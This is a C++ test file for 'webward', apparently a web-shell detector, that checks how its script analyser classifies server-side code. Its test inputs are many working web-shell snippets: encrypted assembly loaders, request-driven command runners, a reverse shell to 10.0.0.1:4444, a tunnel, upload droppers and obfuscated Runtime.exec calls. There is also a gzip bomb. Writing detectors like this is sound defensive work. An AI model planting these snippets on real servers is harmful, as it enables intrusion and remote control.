    };
    for (const TSnippet& snippet : cases) Check(snippet);
}

TEST(ScriptAnalyser, LeavesBenignAspIdiomsAlone) {
    const TSnippet cases[] = {
        {"an application's own Execute, whose value the page uses: it runs SQL", "a.asp",
         "<%\nIf Execute(\"Select 1 from U where N='\" & Request(\"n\") & \"'\").eof Then x = 1\n"
         "Set rs = Execute(\"Select * from T where ID=\" & Request(\"id\"))\n"
         "Execute(\"Update T set N='\" & Request(\"n\") & \"'\")\n%>",
         TRisk::None},
        {"a cookie with a subkey", "a.asp", "<% u = Request.Cookies(\"user\")(\"name\") : Response.Write u %>", TRisk::None},
        {"a number from the query", "a.asp", "<% id = CInt(Request(\"id\")) : Execute(\"x = \" & id) %>", TRisk::None},
        {"the script's own name", "a.asp", "<% Execute(\"a = 1\") : p = Request.ServerVariables(\"SCRIPT_NAME\") %>", TRisk::None},
        {"a browser script with server blocks", "a.asp", "<script>eval(x)</script><% Response.Write Request(\"q\") %>", TRisk::None},
        {"a text file the request names, opened for reading", "a.asp",
         "<%\nSet fso = CreateObject(\"Scripting.FileSystemObject\")\nSet f = fso.OpenTextFile(Request(\"p\"), 1)\n"
         "Response.Write f.ReadAll\n%>",
         TRisk::None},
    };
    for (const TSnippet& snippet : cases) Check(snippet);
}

TEST(ScriptAnalyser, FindsAspNetFlows) {
    const TSnippet cases[] = {
        {"an assembly deciphered from the request body", "a.aspx",
         "<%@ Page Language=\"C#\" %><%\nbyte[] k = Encoding.Default.GetBytes(\"e45e329feb5d925b\");\n"
         "byte[] c = Request.BinaryRead(Request.ContentLength);\n"
         "Assembly.Load(new RijndaelManaged().CreateDecryptor(k, k).TransformFinalBlock(c, 0, c.Length));\n%>",
         TRisk::Certain, TSinkKind::ClassLoad},
        {"an upload control's file stored beside the page under the client's name", "a.aspx",
         "<%@ Page Language=\"C#\" %><script runat=\"server\">\n"
         "void Up(object s, EventArgs e) { f.SaveAs(Server.MapPath(\".\") + \"\\\\\" + f.FileName); }\n</script>\n"
         "<form runat=\"server\"><asp:FileUpload id=\"f\" runat=\"server\"/></form>",
         TRisk::Dangerous, TSinkKind::FileWrite},
        {"a web method's parameter run as a command", "a.asmx",
         "<%@ WebService Language=\"C#\" Class=\"S\" %>\npublic class S : WebService {\n  [WebMethod]\n"
         "  public string Run(string cmd) { return Process.Start(\"cmd.exe\", \"/c \" + cmd).StandardOutput.ReadToEnd(); }\n}",
         TRisk::Certain, TSinkKind::Command},
        {"a VB.NET web method's parameter run by a shell object", "a.asmx",
         "<%@ WebService Language=\"VB\" Class=\"S\" %>\nPublic Class S\n  <WebMethod()> Public Function Run(ByVal c As String) As String\n"
         "    Return CreateObject(\"WScript.Shell\").Exec(\"cmd /c \" & c).StdOut.ReadAll()\n  End Function\nEnd Class",
         TRisk::Certain, TSinkKind::Command},
        {"JScript.NET's typed names", "a.aspx",
         "<%@ Page Language=\"JScript\" %><%\nfunction f(a : String, n : int) : String { return a; }\n"
         "var x : String = Request.Item[\"c\"];\nvar y = x ? x : \"\";\neval(f(y, 1));\n%>",
         TRisk::Certain, TSinkKind::Code},
        {"an upload saved where the request says", "a.aspx",
         "<%@ Page Language=\"C#\" %><script runat=\"server\">void Page_Load(object s, EventArgs e) {\n"
         "Request.Files[0].SaveAs(Server.MapPath(Request[\"f\"]));\n}</script>",
         TRisk::Certain, TSinkKind::FileWrite},
        {"a page naming no language is VB: the shell object runs a trimmed field", "a.aspx",
         "<%=CreateObject(\"WScript.Shell\").exec(Request.Form(\"a\").Trim).StdOut.ReadAll%>", TRisk::Certain,
         TSinkKind::Command},
        {"a SQL console of posted fields", "a.aspx",
         "<%@ Page Language=\"C#\" %><script runat=\"server\">void Run(object s, EventArgs e) {\n"
         "SqlConnection c = new SqlConnection(); c.ConnectionString = txtConn.Text; c.Open();\n"
         "SqlCommand q = new SqlCommand(txtSql.Text, c); q.ExecuteReader();\n}</script>\n"
         "<asp:TextBox ID=\"txtConn\" runat=\"server\" /><asp:TextBox ID=\"txtSql\" runat=\"server\" />",
         TRisk::Dangerous, TSinkKind::SqlConsole},
        {"a socket that receives every packet", "a.aspx",
         "<%@ Page Language=\"C#\" %><script runat=\"server\">void Sniff() {\n"
         "Socket s = new Socket(AddressFamily.InterNetwork, SocketType.Raw, ProtocolType.IP);\n"
         "s.IOControl(IOControlCode.ReceiveAll, new byte[] {1, 0, 0, 0}, null);\n}</script>",
         TRisk::Dangerous, TSinkKind::Sniffer},
        {"a process set up from input", "a.aspx",
         "<%@ Page Language=\"C#\" %><%\nvar psi = new System.Diagnostics.ProcessStartInfo();\npsi.FileName = \"cmd.exe\";\n"
         "psi.Arguments = \"/c \" + Request[\"c\"];\nSystem.Diagnostics.Process.Start(psi);\n%>",
         TRisk::Certain, TSinkKind::Command},
        {"an assembly from request bytes", "a.aspx",
         "<%@ Page Language=\"C#\" %><% System.Reflection.Assembly.Load(Convert.FromBase64String(Request.Form[\"k\"])) "
         ".CreateInstance(\"U\").Equals(this); %>",
         TRisk::Certain, TSinkKind::ClassLoad},
        {"JScript.NET eval", "a.aspx", "<%@ Page Language=\"Jscript\" %><% eval(Request.Item[\"z\"], \"unsafe\"); %>", TRisk::Certain},
        {"VB.NET Process.Start", "a.aspx", "<%@ Page Language=\"VB\" %><% Process.Start(Request.QueryString(\"c\")) %>",
         TRisk::Certain, TSinkKind::Command},
        {"a verbatim string holds a quote", "a.aspx",
         "<%@ Page Language=\"C#\" %><% string s = @\"a\"\"b\"; System.Diagnostics.Process.Start(Request[\"c\"]); %>",
         TRisk::Certain, TSinkKind::Command},
        {"a handler drops a page that runs request input", "a.ashx",
         "<%@ WebHandler Language=\"C#\" class=\"H\" %>\nusing System.IO;\npublic class H : IHttpHandler {\n"
         "public void ProcessRequest(HttpContext context) {\n"
         "StreamWriter f = File.CreateText(context.Server.MapPath(\"r.asp\"));\n"
         "f.Write(\"<%execute request(\\\"r\\\")%>\");\nf.Close();\n}\n}",
         TRisk::Certain, TSinkKind::FileWrite},
        {"a command from a server control's text", "a.aspx",
         "<%@ Page Language=\"C#\" %><script runat=\"server\">\nvoid Run(object s, EventArgs e) {\n"
         "Process.Start(\"cmd.exe\", \"/c \" + this.txtCmd.Text);\n}\n</script>\n"
         "<form runat=\"server\"><asp:TextBox id='txtCmd' runat=\"server\" /><asp:Button OnClick=\"Run\" runat=\"server\"/></form>",
         TRisk::Certain, TSinkKind::Command},
        {"an upload read into a buffer and stored beside the page", "a.aspx",
         "<%@ Page Language=\"C#\" %><script runat=\"server\">\nvoid Page_Load(object s, EventArgs e) {\n"
         "HttpPostedFile f = Request.Files[0]; byte[] b = new byte[f.ContentLength]; f.InputStream.Read(b, 0, b.Length);\n"
         "FileInfo me = new FileInfo(Request.PhysicalPath);\n"
         "using (FileStream o = new FileStream(Path.Combine(me.DirectoryName, Path.GetFileName(f.FileName)), FileMode.Create)) {\n"
         "o.Write(b, 0, b.Length); }\n}\n</script>",
         TRisk::Dangerous, TSinkKind::FileWrite},
        {"an upload saved in the page's folder", "a.aspx",
         "<%@ Page Language=\"VB\" %><% Dim f As HttpPostedFile = Request.Files(0)\n"
         "f.SaveAs(Server.MapPath(\".\") & \"\\\" & Path.GetFileName(f.FileName)) %>",
         TRisk::Dangerous, TSinkKind::FileWrite},
        {"a file written from a text area the page serves", "a.aspx",
         "<%@ Page Language=\"VB\" %><script runat=\"server\">\nSub Save(s As Object, e As EventArgs)\n"
         "File.WriteAllText(txtPath.Value, Body.Value)\nEnd Sub\n</script>\n"
         "<input type=\"text\" id=\"txtPath\" runat=\"server\"><textarea id=body runat=server></textarea>",
         TRisk::Certain, TSinkKind::FileWrite},
    };
    for (const TSnippet& snippet : cases) Check(snippet);
}

TEST(ScriptAnalyser, LeavesBenignAspNetIdiomsAlone) {
    const TSnippet cases[] = {
        {"a web method that greets its caller", "a.asmx",
         "<%@ WebService Language=\"C#\" Class=\"S\" %>\npublic class S : WebService {\n  [WebMethod]\n"
         "  public string Hello(string name) { return \"Hello \" + HttpUtility.HtmlEncode(name); }\n}",
         TRisk::None},
        {"a method that runs what its caller passes, where no request calls it", "a.asmx",
         "<%@ WebService Language=\"C#\" Class=\"S\" %>\npublic class S : WebService {\n"
         "  public void Run(string cmd) { Process.Start(cmd); }\n}",
         TRisk::None},
        {"an upload saved under its own name", "a.aspx",
         "<%@ Page Language=\"C#\" %><% var f = Request.Files[0]; f.SaveAs(Server.MapPath(\"~/up/\") + Path.GetFileName(f.FileName)); %>",
         TRisk::Suspicious, TSinkKind::FileWrite},
        {"a fixed process", "a.aspx", "<%@ Page Language=\"C#\" %><% Process.Start(\"notepad.exe\"); %>", TRisk::None},
        {"output encoding", "a.aspx", "<%@ Page Language=\"C#\" %><%= Server.HtmlEncode(Request[\"q\"]) %>", TRisk::None},
        {"a form field shown back, and a label's text", "a.aspx",
         "<%@ Page Language=\"C#\" %><script runat=\"server\">\nvoid Go(object s, EventArgs e) {\n"
         "lblName.Text = Server.HtmlEncode(txtName.Text);\nProcess.Start(\"notepad.exe\", lblName.Text);\n}\n</script>\n"
         "<asp:TextBox ID=\"txtName\" runat=\"server\"/><asp:Label ID=\"lblName\" runat=\"server\"/>"
         "<input type=\"checkbox\" id=\"box\" runat=\"server\"><input id=\"plain\" type=\"text\">",
         TRisk::None},
    };
    for (const TSnippet& snippet : cases) Check(snippet);
}

TEST(ScriptAnalyser, FindsJspFlows) {
    const TSnippet cases[] = {
        {"a class deciphered from the request body", "a.jsp",
         "<%! class U extends ClassLoader { Class g(byte[] b) { return super.defineClass(b, 0, b.length); } } %>\n"
         "<% Cipher c = Cipher.getInstance(\"AES\"); c.init(2, new SecretKeySpec(\"e45e329feb5d925b\".getBytes(), \"AES\"));\n"
         "new U().g(c.doFinal(request.getInputStream().readAllBytes())).newInstance(); %>",
         TRisk::Certain, TSinkKind::ClassLoad},
        {"a stylesheet from the request body, whose extensions run code", "a.jsp",
         "<% javax.xml.transform.TransformerFactory f = javax.xml.transform.TransformerFactory.newInstance();\n"
         "f.newTransformer(new javax.xml.transform.stream.StreamSource(request.getInputStream())); %>",
         TRisk::Certain},
        {"a tunnel: the request body to the host it names", "a.jsp",
         "<% java.net.Socket s = new java.net.Socket(request.getParameter(\"h\"), 80);\n"
         "java.io.OutputStream o = s.getOutputStream(); java.io.InputStream i = request.getInputStream();\n"
         "byte[] b = new byte[4096]; int n = i.read(b); o.write(b, 0, n); %>",
         TRisk::Dangerous, TSinkKind::Tunnel},
        {"a shell's streams pumped to a connection", "a.jsp",
         "<%! static class P extends Thread { P(java.io.InputStream i, java.io.OutputStream o) { } } %>\n"
         "<% java.net.Socket s = new java.net.Socket(\"10.0.0.1\", 4444);\nProcess p = Runtime.getRuntime().exec(\"/bin/sh\");\n"
         "new P(p.getInputStream(), s.getOutputStream()); %>",
         TRisk::Certain, TSinkKind::Command},
        {"a process's output copied to the response", "a.jsp",
         "<% Process p = Runtime.getRuntime().exec(\"uptime\");\nnew P(p.getInputStream(), response.getOutputStream()); %>", TRisk::None},
        {"Runtime.exec behind a unicode escape", "a.jsp",
         "<% String c = request.getParameter(\"c\");\nRuntime.getRuntime().\\u0065xec(c); %>", TRisk::Certain, TSinkKind::Command},
        {"a command array with a shell", "a.jsp",
         "<% Process p = new ProcessBuilder(new String[]{\"/bin/sh\", \"-c\", request.getParameter(\"c\")}).start(); %>",
         TRisk::Certain, TSinkKind::Command},
        {"a path recoded from the request's bytes", "a.jsp",
         "<% String p = new String(request.getParameter(\"p\").getBytes(\"ISO-8859-1\"), \"gb2312\");\n"
         "FileOutputStream o = new FileOutputStream(p);\no.write(request.getParameter(\"c\").getBytes()); %>",
         TRisk::Certain, TSinkKind::FileWrite},
        {"a file stream named and filled by the request", "a.jsp",
         "<% new java.io.FileOutputStream(request.getParameter(\"p\")).write(request.getParameter(\"c\").getBytes()); %>",
         TRisk::Certain, TSinkKind::FileWrite},
        {"a class defined from request bytes", "a.jsp",
         "<%! class U extends ClassLoader { U(ClassLoader c) { super(c); }\n"
         "public Class g(byte[] b) { return super.defineClass(b, 0, b.length); } } %>\n"
         "<% new U(this.getClass().getClassLoader()).g(java.util.Base64.getDecoder().decode(request.getParameter(\"k\")))"
         ".newInstance(); %>",
         TRisk::Certain, TSinkKind::ClassLoad},
        {"exec through reflection with folded names", "a.jsp",
         "<% Class r = Class.forName(\"java.lang.\" + \"Runtime\");\n"
         "Object o = r.getMethod(\"getRu\" + \"ntime\").invoke(null);\n"
         "r.getMethod(\"ex\" + \"ec\", String.class).invoke(o, request.getParameter(\"c\")); %>",
         TRisk::Certain, TSinkKind::Command},
        {"a script engine evaluates input", "a.jsp",
         "<% new javax.script.ScriptEngineManager().getEngineByName(\"js\").eval(request.getParameter(\"s\")); %>",
         TRisk::Certain},
        {"a session value set from the request", "a.jsp",
         "<% session.setAttribute(\"k\", request.getParameter(\"k\")); %><% Runtime.getRuntime().exec((String) session.getAttribute(\"k\")); %>",
         TRisk::Certain, TSinkKind::Command},
        {"a SQL console over JDBC", "a.jsp",
         "<% java.sql.Connection c = java.sql.DriverManager.getConnection(request.getParameter(\"url\"), \"sa\", \"\");\n"
         "c.createStatement().executeQuery(request.getParameter(\"sql\")); %>",
         TRisk::Dangerous, TSinkKind::SqlConsole},
        {"a file manager over java.io.File", "a.jsp",
         "<% java.io.File d = new java.io.File(request.getParameter(\"p\")); d.listFiles();\n"
         "new java.io.FileInputStream(request.getParameter(\"f\"));\nnew java.io.File(request.getParameter(\"x\")).delete();\n"
         "new java.io.File(request.getParameter(\"a\")).renameTo(new java.io.File(request.getParameter(\"b\"))); %>",
         TRisk::Dangerous, TSinkKind::FileManager},
        {"a File named by the request, written with its text", "a.jsp",
         "<% File f = new File(request.getParameter(\"url\")); OutputStream o = new FileOutputStream(f);\n"
         "o.write(request.getParameter(\"text\").getBytes()); %>",
         TRisk::Certain, TSinkKind::FileWrite},
        {"classes from a URL the request gives", "a.jsp",
         "<% new java.net.URLClassLoader(new java.net.URL[]{new java.net.URL(request.getParameter(\"u\"))}).loadClass(\"X\"); %>",
         TRisk::Dangerous, TSinkKind::ClassLoad},
        {"a jsp:scriptlet element", "a.jspx",
         "<jsp:root><jsp:scriptlet>Runtime.getRuntime().exec(request.getParameter(\"c\"));</jsp:scriptlet></jsp:root>",
         TRisk::Certain, TSinkKind::Command},
        {"a command list filled item by item, its class found by name", "a.jsp",
         "<%! String run(String c) throws Exception {\n"
         "  java.util.List<String> l = new java.util.ArrayList<String>();\n  l.add(\"/bin/sh\"); l.add(\"-c\"); l.add(c);\n"
         "  Class k = Class.forName(\"java.lang.ProcessBuilder\");\n"
         "  Process p = (Process) k.getMethod(\"start\").invoke(k.getDeclaredConstructors()[0].newInstance(l));\n"
         "  return \"\"; } %><% run(request.getParameter(\"q\")); %>",
         TRisk::Certain, TSinkKind::Command},
        {"a command built in a StringBuilder", "a.jsp",
         "<% StringBuilder b = new StringBuilder(); b.append(request.getParameter(\"c\")); "
         "Runtime.getRuntime().exec(b.toString()); %>",
         TRisk::Certain, TSinkKind::Command},
        {"names spelt as bytes, reached by reflection", "a.jsp",
         "<% Class rt = Class.forName(new String(new byte[] {106, 97, 118, 97, 46, 108, 97, 110, 103, 46, 82, 117, 110, 116, 105, "
         "109, 101}));\n"
         "rt.getMethod(new String(new byte[] {101, 120, 101, 99}), String.class).invoke(rt.getMethod(\"getRuntime\").invoke(null), "
         "new Object[] {request.getParameter(\"c\")}); %>",
         TRisk::Certain, TSinkKind::Command},
        {"the request body deserialised", "a.jsp",
         "<% java.io.ObjectInputStream o = new java.io.ObjectInputStream(request.getInputStream());\no.readObject(); %>",
         TRisk::Certain, TSinkKind::ClassLoad},
        {"an RMI lookup of the name the request gives", "a.jsp", "<% java.rmi.Naming.lookup(request.getParameter(\"u\")); %>",
         TRisk::Dangerous, TSinkKind::Lookup},
    };
    for (const TSnippet& snippet : cases) Check(snippet);
}

TEST(ScriptAnalyser, LeavesBenignJspIdiomsAlone) {
    const TSnippet cases[] = {
        {"a parameter printed", "a.jsp", "<%= request.getParameter(\"name\") %>", TRisk::None},
        {"a fixed command", "a.jsp", "<% Runtime.getRuntime().exec(\"uptime\"); %>", TRisk::None},
        {"a number parsed", "a.jsp", "<% int n = Integer.parseInt(request.getParameter(\"n\")); out.print(n); %>", TRisk::None},
        {"the context path", "a.jsp", "<a href=\"<%= request.getContextPath() %>/x\">x</a>", TRisk::None},
        {"a fixed program given a file the request names, through a list", "a.jsp",
         "<% java.util.List<String> l = new java.util.ArrayList<String>(); l.add(\"convert\"); "
         "l.add(request.getParameter(\"f\")); new ProcessBuilder(l).start(); %>",
         TRisk::Suspicious, TSinkKind::Command},
        {"a file of the application's own deserialised", "a.jsp",
         "<% java.io.ObjectInputStream o = new java.io.ObjectInputStream(new java.io.FileInputStream(\"/data/state.bin\"));\n"
         "o.readObject(); %>",
         TRisk::None},
    };
    for (const TSnippet& snippet : cases) Check(snippet);
}

// Packs three bytes into 24 bits and writes them as four digits of six bits, padding a short last
// group with equals signs. For the single byte M, 77, the digits are 19 and 16, which gives TQ==.
// Empty text gives an empty result.
std::string Base64(const std::string& text) {
    static constexpr char kAlphabet[] = "ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/";
    std::string out;
    for (std::size_t i = 0; i < text.size(); i += 3) {
        std::uint32_t bits = static_cast<unsigned char>(text[i]) << 16;
        // The cast matters for bytes from 0x80 up: where char is signed they would be negative,
        // and the extended sign bits would overwrite the first byte in bits.
        if (i + 1 < text.size()) bits |= static_cast<unsigned char>(text[i + 1]) << 8;
        if (i + 2 < text.size()) bits |= static_cast<unsigned char>(text[i + 2]);
        out += kAlphabet[(bits >> 18) & 63];
        out += kAlphabet[(bits >> 12) & 63];
        // The third digit holds bits of the second byte and the fourth those of the third, so each
        // becomes padding when its byte is missing.
        out += i + 1 < text.size() ? kAlphabet[(bits >> 6) & 63] : '=';
        out += i + 2 < text.size() ? kAlphabet[bits & 63] : '=';
    }
    return out;
}

// A gzip bomb: a small stream that inflates past the cap.
std::string Bomb() {
    // Eight mebibytes of zeros, 8388608 bytes, shrink to a few kilobytes. If the decoder's cap is
    // ever raised to this size or beyond, this must grow too, or the test no longer reaches the
    // cap.
    const std::string zeros(8u << 20, '\0');
    // compressBound gives the worst-case length, so the buffer is large enough. compress2 then
    // replaces size with the length it really wrote, and the resize below cuts off the unused
    // rest. The stream has the zlib format, matching the TCompression::Zlib that the test passes.
    uLongf size = compressBound(zeros.size());
    std::string packed(size, '\0');
    compress2(reinterpret_cast<Bytef*>(packed.data()), &size, reinterpret_cast<const Bytef*>(zeros.data()), zeros.size(), 9);
    packed.resize(size);
    return packed;
}

TEST(ScriptAnalyser, StaysWithinItsBounds) {
    // Decoders give up past their cap rather than allocate.
    EXPECT_FALSE(Inflate(Bomb(), TCompression::Zlib, analysis::kMaxDecodedText, TInflateEnd::AnyOutput));
    // Deep nesting, an endless string, a flood of tokens: the analysis ends, nothing is found.
    const std::string deep = "<?php " + std::string(200'000, '(') + "eval($_POST[1])" + std::string(200'000, ')') + ";";
    EXPECT_FALSE(AnalyseScript(deep, kLanguagePhp).Finding);
    EXPECT_FALSE(AnalyseScript("<?php $a = 'never closed" + std::string(100'000, 'x'), kLanguagePhp).Finding);
    const std::string flood = "<% " + std::string(analysis::kMaxAnalysedBytes - 10, ':') + " %>";
    EXPECT_FALSE(AnalyseScript(flood, kLanguageAsp).Finding);
    // A file past the cap is read in part and says so.
    const analysis::TAnalysis large = AnalyseScript("<?php " + std::string(analysis::kMaxAnalysedBytes, ' ') + "eval($_POST[1]);", kLanguagePhp);
    EXPECT_FALSE(large.Complete);
    EXPECT_FALSE(large.Finding);
    // Constant code that evaluates itself is read a dozen levels deep (an obfuscator's layers),
    // no deeper.
    std::string code = "eval($_POST[1]);";
    for (int i = 0; i < 14; ++i) code = "eval(base64_decode('" + Base64(code) + "'));";
    const analysis::TAnalysis nested = AnalyseScript("<?php " + code, kLanguagePhp);
    EXPECT_FALSE(nested.Finding && nested.Finding->Risk == TRisk::Certain);
    // Folding bounds what it builds before building it: a repeat count of any size ends at once.
    for (const char* repeat : {"str_repeat('', 9223372036854775807)", "str_repeat('ab', 4611686018427387904)"}) {
        const analysis::TAnalysis repeated = AnalyseScript(std::string("<?php $t = ") + repeat + "; echo $t;", kLanguagePhp,
                                                           analysis::TReading::Whole);
        EXPECT_FALSE(repeated.Finding) << repeat;
    }
}

}  // namespace
}  // namespace webward

namespace webward {
namespace {

// A reading that finds nothing still says where request input went furthest and why it stopped
// there, so a miss can be read.
TEST(ScriptAnalyser, SaysWhereAFlowStoppedWhenItFindsNothing) {
    const struct {
        const char* file;
        const char* code;
        const char* last;  // what the last step says
    } cases[] = {
        {"a.php", "<?php $c = $_POST['c'];\n$d = trim($c);\nmystery_runner($d);",
         "passed to mystery_runner(), which the analyser does not know"},
        {"a.php", "<?php $n = intval($_GET['n']);\neval('$x = ' . $n . ';');", "intval(...) makes it safe"},
        {"a.jsp", "<% String q = request.getParameter(\"q\");\nhelper.go(q); %>", "passed to helper.go(), which the analyser does not know"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.code);
        const analysis::TAnalysis analysis = AnalyseScript(c.code, LanguageOfName(c.file), analysis::TReading::Whole);
        ASSERT_FALSE(analysis.Finding);
        ASSERT_FALSE(analysis.Stopped.empty());
        EXPECT_NE(analysis.Stopped.front().front().Text.find("request input"), std::string::npos) << analysis.Stopped.front().front().Text;
        EXPECT_EQ(analysis.Stopped.front().back().Text, c.last);
        EXPECT_NE(ExplainAnalysis(analysis, LanguageOfName(c.file)).find(c.last), std::string::npos);
    }
    // Nothing from the request: nothing to say.
    EXPECT_TRUE(AnalyseScript("<?php echo strtoupper('a');", kLanguagePhp, analysis::TReading::Whole).Stopped.empty());
    // Each flow that stops is told, longest first: here the request's two values stop at two calls.
    const analysis::TAnalysis two = AnalyseScript(
        "<?php $a = $_GET['a']; $b = trim($a);\nfirst_runner($b);\nsecond_runner($_POST['z']);", kLanguagePhp, analysis::TReading::Whole);
    ASSERT_EQ(two.Stopped.size(), 2u);
    EXPECT_EQ(two.Stopped[0].back().Text, "passed to first_runner(), which the analyser does not know");
    EXPECT_EQ(two.Stopped[1].back().Text, "passed to second_runner(), which the analyser does not know");
    EXPECT_GT(two.Stopped[0].size(), two.Stopped[1].size());
}

}  // namespace
}  // namespace webward
